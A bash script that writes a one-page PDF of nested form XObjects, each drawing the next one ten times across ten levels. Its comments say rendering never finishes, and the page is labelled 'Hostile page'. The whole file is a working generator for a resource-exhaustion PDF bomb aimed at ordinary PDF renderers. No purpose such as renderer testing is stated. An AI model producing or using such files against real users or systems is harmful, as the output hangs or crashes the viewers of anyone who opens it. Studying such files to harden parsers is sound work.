#!/bin/bash
# Writes a one-page PDF of nested form XObjects, each drawing the next one
# FANOUT times, LEVELS deep (default 10 and 10: it never finishes drawing).
# Usage: make_form_bomb.sh OUT.pdf [LEVELS] [FANOUT]
set -euo pipefail
export LC_ALL=C  # lengths below are byte counts
out=$1
levels=${2:-10}
fanout=${3:-10}

objects=()
add() { objects+=("$1"); }
stream() {  # dictionary entries, data
    printf '<< %s /Length %d >>\nstream\n%s\nendstream' "$1" "${#2}" "$2"
}

# 1 catalog, 2 page tree, 3 page, 4 content, 5 font, 6.. the forms, innermost last.
draws=""
for ((i = 0; i < fanout; i++)); do draws+="q 1 0 0 1 $((i % 10)) 0 cm /X Do Q"$'\n'; done
first=6
add "<< /Type /Catalog /Pages 2 0 R >>"
add "<< /Type /Pages /Kids [3 0 R] /Count 1 >>"
add "<< /Type /Page /Parent 2 0 R /MediaBox [0 0 200 200] /Resources << /Font << /F1 5 0 R >> /XObject << /X $first 0 R >> >> /Contents 4 0 R >>"
add "$(stream "" "BT /F1 12 Tf 20 180 Td (Hostile page) Tj ET q 1 0 0 1 10 10 cm /X Do Q")"
add "<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>"
for ((l = 1; l < levels; l++)); do
    add "$(stream "/Type /XObject /Subtype /Form /BBox [0 0 200 200] /Resources << /XObject << /X $((first + l)) 0 R >> >>" "$draws")"
done
add "$(stream "/Type /XObject /Subtype /Form /BBox [0 0 200 200]" "0 0 1 1 re f")"

{
    body="%PDF-1.4"$'\n'
    offsets=()
    for ((n = 0; n < ${#objects[@]}; n++)); do
        offsets+=("${#body}")
        body+="$((n + 1)) 0 obj"$'\n'"${objects[n]}"$'\n'"endobj"$'\n'
    done
    xref=${#body}
    printf '%s' "$body"
    printf 'xref\n0 %d\n0000000000 65535 f \n' $((${#objects[@]} + 1))
    for o in "${offsets[@]}"; do printf '%010d 00000 n \n' "$o"; done
    printf 'trailer\n<< /Size %d /Root 1 0 R >>\nstartxref\n%d\n%%%%EOF\n' $((${#objects[@]} + 1)) "$xref"
} > "$out"
